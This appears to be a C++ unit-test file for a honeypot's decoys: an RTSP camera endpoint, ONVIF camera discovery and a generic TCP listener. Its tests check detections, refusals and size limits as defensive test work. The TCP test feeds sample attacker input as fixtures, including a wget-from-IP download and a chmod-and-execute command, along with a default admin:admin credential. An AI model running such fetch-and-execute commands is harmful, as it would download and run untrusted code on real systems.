// The camera stream endpoint, camera discovery over UDP and the generic TCP decoy.
#include <gtest/gtest.h>

#include <regex>

#include "device/decoys.h"
#include "device/testing/refusal.h"
#include "sdk/identity.h"
#include "testkit/conversation.h"

namespace decoys {
namespace {

using testing::RefusalEvidence;
using testkit::Conversation;

sdk::Output RTSP(const sdk::Input& in) { return Process("rtsp", in); }
sdk::Output Onvif(const sdk::Input& in) { return Process("onvif", in); }
sdk::Output GenericTCP(const sdk::Input& in) { return Process("generic-tcp", in); }

constexpr std::string_view kSDP =
    "v=0\r\no=- 0 0 IN IP4 127.0.0.1\r\ns=Camera\r\nc=IN IP4 127.0.0.1\r\nt=0 0\r\nm=video 0 RTP/AVP 96\r\n"
    "a=rtpmap:96 H264/90000\r\na=control:trackID=0\r\n";

TEST(RTSP, DescribesTheStreamAndPlaysNothing) {
  Conversation c(RTSP);
  EXPECT_TRUE(c.Connect().data.empty());
  // Two pipelined requests, the second split over two calls.
  sdk::Output out = c.Send("OPTIONS rtsp://cam/live RTSP/1.0\r\nCSeq: 2\r\n\r\nDESCRIBE rtsp://cam/live RTSP/1.0\r\n");
  EXPECT_EQ(out.data, "RTSP/1.0 200 OK\r\nCSeq: 2\r\nPublic: OPTIONS, DESCRIBE, TEARDOWN\r\nContent-Length: 0\r\n\r\n");
  ASSERT_EQ(out.events.size(), 1u);
  EXPECT_EQ(out.events[0].detection, "service.probe");
  EXPECT_EQ(out.events[0].summary, "Requested camera stream information");
  EXPECT_EQ(out.events[0].evidence, "OPTIONS rtsp://cam/live RTSP/1.0\r\nCSeq: 2");
  out = c.Send("CSeq: 3\r\nAccept: application/sdp\r\n\r\n");
  EXPECT_EQ(out.data, "RTSP/1.0 200 OK\r\nCSeq: 3\r\nContent-Type: application/sdp\r\nContent-Length: " +
                          std::to_string(kSDP.size()) + "\r\n\r\n" + std::string(kSDP));

  out = c.Send(
      "SETUP rtsp://cam/live/trackID=0 RTSP/1.0\r\nCSeq: x\r\nAuthorization: Basic YWRtaW46YWRtaW4=\r\n\r\n"
      "PLAY rtsp://cam/live RTSP/1.0\r\nCSeq: 5\r\n\r\n");
  EXPECT_EQ(out.data,
            "RTSP/1.0 501 Not Implemented\r\nCSeq: 1\r\nContent-Length: 0\r\n\r\n"
            "RTSP/1.0 501 Not Implemented\r\nCSeq: 5\r\nContent-Length: 0\r\n\r\n");
  ASSERT_EQ(out.events.size(), 2u);
  EXPECT_EQ(out.events[0].detection, "access.authentication");
  EXPECT_EQ(out.events[0].summary, "Requested a live camera stream");
  EXPECT_EQ(out.events[0].evidence,
            "SETUP rtsp://cam/live/trackID=0 RTSP/1.0\r\nCSeq: x\r\nAuthorization: Basic "
            "YWRtaW46YWRtaW4=\nAuthorization: Basic YWRtaW46YWRtaW4=");
  EXPECT_EQ(out.events[1].summary, "Requested a live camera stream");
  EXPECT_EQ(out.events[1].severity, "medium");

  out = c.Send("DESCRIBE rtsp://cam/ RTSP/1.0\r\nCSeq: 6\r\nAuthorization: Digest username=\"admin\"\r\n\r\n");
  EXPECT_EQ(out.events.at(0).summary, "Attempted to authenticate to the camera stream");
  out = c.Send("TEARDOWN rtsp://cam/ RTSP/1.0\r\nCSeq: 7\r\n\r\nOPTIONS * RTSP/1.0\r\n\r\n");
  EXPECT_EQ(out.data, "RTSP/1.0 200 OK\r\nCSeq: 7\r\nContent-Length: 0\r\n\r\n");
  EXPECT_TRUE(out.close);
}

TEST(RTSP, TheDescriptionNamesTheAddressTheClientReached) {
  const struct {
    const char* local;
    const char* address;
  } rows[] = {{"192.0.2.10:554", "IN IP4 192.0.2.10"}, {"[2001:db8::5]:8554", "IN IP6 2001:db8::5"}};
  for (const auto& row : rows) {
    sdk::Input in;
    in.kind = sdk::kCallData;
    in.localAddress = row.local;
    in.data = sdk::Bytes("DESCRIBE rtsp://cam/live RTSP/1.0\r\nCSeq: 2\r\n\r\n");
    Conversation c(RTSP);
    const std::string body = c.Call(in).data;
    const std::string address = row.address;
    EXPECT_NE(body.find("\r\n\r\nv=0\r\no=- 0 0 " + address + "\r\ns=Camera\r\nc=" + address + "\r\nt=0 0\r\n"),
              std::string::npos)
        << body;
  }
}

TEST(RTSP, MalformedRequestsAreRefused) {
  std::string many = "OPTIONS * RTSP/1.0\r\n";
  for (int i = 0; i < 40; ++i) many += "X-" + std::to_string(i) + ": y\r\n";
  const struct {
    std::string bytes;
    const char* refusal;
  } rows[] = {
      {"GET / HTTP/1.1\r\n\r\n", "Invalid RTSP request"},
      {"OPTIONS * RTSP/1.0 extra\r\n\r\n", "Invalid RTSP request"},
      {many + "\r\n", "Invalid RTSP request"},
      {"OPTIONS * RTSP/1.0\r\nNoColon\r\n\r\n", "Invalid RTSP header"},
      {"ANNOUNCE * RTSP/1.0\r\nContent-Length: 5\r\n\r\nhello", "RTSP request bodies are not supported"},
      {"OPTIONS * RTSP/1.0\r\nX: " + std::string(8200, 'a'), "RTSP headers exceed limit"},
      {std::string(16385, 'a'), "RTSP header buffer exceeds limit"},
  };
  for (const auto& row : rows) {
    Conversation c(RTSP);
    c.Connect();
    EXPECT_EQ(RefusalEvidence(c.Send(row.bytes)), row.refusal) << row.bytes.substr(0, 30);
  }
  Conversation burst(RTSP);
  std::string requests;
  for (int i = 0; i < 25; ++i) requests += "OPTIONS * RTSP/1.0\r\n\r\n";
  EXPECT_EQ(RefusalEvidence(burst.Send(requests)), "RTSP request burst exceeds limit");
}

std::string Probe(std::string_view header,
                  std::string_view body = "<d:Probe><d:Types>dn:NetworkVideoTransmitter</d:Types></d:Probe>") {
  return std::string(
             "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<s:Envelope xmlns:s=\"http://www.w3.org/2003/05/soap-envelope\" "
             "xmlns:a=\"http://schemas.xmlsoap.org/ws/2004/08/addressing\" "
             "xmlns:d=\"http://schemas.xmlsoap.org/ws/2005/04/discovery\" xmlns:dn=\"http://www.onvif.org/ver10/network/wsdl\">"
             "<s:Header>") +
         std::string(header) + "</s:Header><s:Body>" + std::string(body) + "</s:Body></s:Envelope>";
}

constexpr std::string_view kProbeHeader =
    "<a:MessageID>uuid:0a6dc791-2e8b-4e41-9b4b-3b1f5ae7c1a2&amp;x</"
    "a:MessageID><a:To>urn:schemas-xmlsoap-org:ws:2005:04:discovery</a:To>"
    "<a:Action> http://schemas.xmlsoap.org/ws/2005/04/discovery/Probe </a:Action>";

TEST(WSDiscovery, AProbeGetsOneMatchWithinTheDatagramBound) {
  sdk::Input in;
  in.kind = sdk::kCallDatagram;
  in.localAddress = "192.0.2.20:3702";
  in.persona = {{"identity", "install-1"}};
  in.data = sdk::Bytes(Probe(kProbeHeader));
  Conversation c(Onvif, in.persona);
  const sdk::Output out = c.Call(in);
  const std::string uuid = "urn:uuid:" + sdk::DeviceUUID(in);
  EXPECT_LE(out.data.size(), 1200u);
  for (const std::string& part :
       {std::string("<a:RelatesTo>uuid:0a6dc791-2e8b-4e41-9b4b-3b1f5ae7c1a2&amp;x</a:RelatesTo>"),
        std::string("<a:Action>http://schemas.xmlsoap.org/ws/2005/04/discovery/ProbeMatches</a:Action>"),
        "<a:EndpointReference><a:Address>" + uuid + "</a:Address></a:EndpointReference>",
        std::string("<d:Types>dn:NetworkVideoTransmitter</d:Types>"),
        std::string("<d:Scopes>onvif://www.onvif.org/name/NetworkCamera</d:Scopes>"),
        std::string("<d:XAddrs>http://192.0.2.20:8080/onvif/device_service</d:XAddrs>"),
        std::string("<d:MetadataVersion>1</d:MetadataVersion>")}) {
    EXPECT_NE(out.data.find(part), std::string::npos) << part;
  }
  EXPECT_EQ(out.data.find('\n'), std::string::npos);
  ASSERT_EQ(out.events.size(), 1u);
  EXPECT_EQ(out.events[0].detection, "network.discovery");
  EXPECT_EQ(out.events[0].summary, "Looked for network cameras");
  EXPECT_EQ(out.events[0].evidence, "ONVIF WS-Discovery Probe");
  // Every answer is a message of its own, with an id of its own; the device keeps its address.
  const std::regex message_id(
      "<a:MessageID>(urn:uuid:[0-9a-f]{8}-[0-9a-f]{4}-4[0-9a-f]{3}-[89ab][0-9a-f]{3}-[0-9a-f]{12})</a:MessageID>");
  const sdk::Output again = c.Call(in);
  std::smatch first, second;
  ASSERT_TRUE(std::regex_search(out.data, first, message_id)) << out.data;
  ASSERT_TRUE(std::regex_search(again.data, second, message_id)) << again.data;
  EXPECT_NE(first[1], second[1]);
  EXPECT_NE(first[1], uuid);
  EXPECT_NE(again.data.find("<a:Address>" + uuid + "</a:Address>"), std::string::npos);
  EXPECT_EQ(c.Datagram(Probe(kProbeHeader)).events.size(), 1u);
}

TEST(WSDiscovery, AnythingButAProbeGetsNoAnswer) {
  std::string deep = "<d:Probe>";
  for (int i = 0; i < 14; ++i) deep += "<d:x>";
  for (int i = 0; i < 14; ++i) deep += "</d:x>";
  deep += "</d:Probe>";
  const std::string rows[] = {
      Probe("<a:Action>http://schemas.xmlsoap.org/ws/2005/04/discovery/Probe</a:Action>"),
      Probe("<a:MessageID>uuid:1</a:MessageID><a:Action>http://schemas.xmlsoap.org/ws/2005/04/discovery/Resolve</a:Action>"),
      Probe(kProbeHeader, "<d:Resolve/>"),
      Probe(kProbeHeader, deep),
      Probe(kProbeHeader).substr(0, 300),
      "M-SEARCH * HTTP/1.1\r\n\r\n",
  };
  for (const std::string& datagram : rows) {
    Conversation c(Onvif);
    const sdk::Output out = c.Datagram(datagram);
    EXPECT_TRUE(out.data.empty() && out.events.empty()) << datagram.substr(datagram.size() > 200 ? 200 : 0, 120);
  }
}

TEST(GenericTCP, SendsThePersonasBannerAndResponse) {
  Conversation c(GenericTCP, {{"banner", "220 ready\r\n"}, {"response", "500 ?\r\n"}});
  EXPECT_EQ(c.Connect().data, "220 ready\r\n");
  const struct {
    std::string chunk;
    const char* detection;
    const char* summary;
  } rows[] = {
      {"HELP\r\n", "service.probe", "Sent data to a TCP decoy"},
      {"cd /tmp; WGET http://203.0.113.7/x\r\n", "risk.download", "Sent a download command to a TCP decoy"},
      {"chmod +x ./x; ./x\r\n", "risk.execution", "Sent an execution command to a TCP decoy"},
      {"\xff\xfe\r\n", "service.probe", "Sent data to a TCP decoy"},
  };
  for (const auto& row : rows) {
    const sdk::Output out = c.Send(row.chunk);
    EXPECT_EQ(out.data, "500 ?\r\n");
    ASSERT_EQ(out.events.size(), 1u);
    EXPECT_EQ(out.events[0].detection, row.detection);
    EXPECT_EQ(out.events[0].summary, row.summary);
    EXPECT_EQ(out.events[0].kind, "request");
  }
  for (int i = 5; i < 16; ++i) ASSERT_FALSE(c.Send("x").close) << i;
  EXPECT_TRUE(c.Send("x").close);

  Conversation quiet(GenericTCP);
  EXPECT_TRUE(quiet.Connect().data.empty());
  const sdk::Output out = quiet.Send("\xff\xfe");
  EXPECT_TRUE(out.data.empty());
  ASSERT_EQ(out.events.size(), 1u);
  EXPECT_EQ(out.events[0].evidence, "Local listener: \nStream chunk: 2 bytes\n\xef\xbf\xbd\xef\xbf\xbd");

  EXPECT_EQ(RefusalEvidence(Conversation(GenericTCP, {{"banner", std::string(1025, 'b')}}).Connect()),
            "TCP banner exceeds limit");
  Conversation loud(GenericTCP, {{"response", std::string(1025, 'r')}});
  EXPECT_EQ(RefusalEvidence(loud.Send("x")), "TCP response exceeds limit");
  EXPECT_EQ(RefusalEvidence(quiet.Send(std::string(8193, 'a'))), "TCP input exceeds limit");
}

}  // namespace
}  // namespace decoys
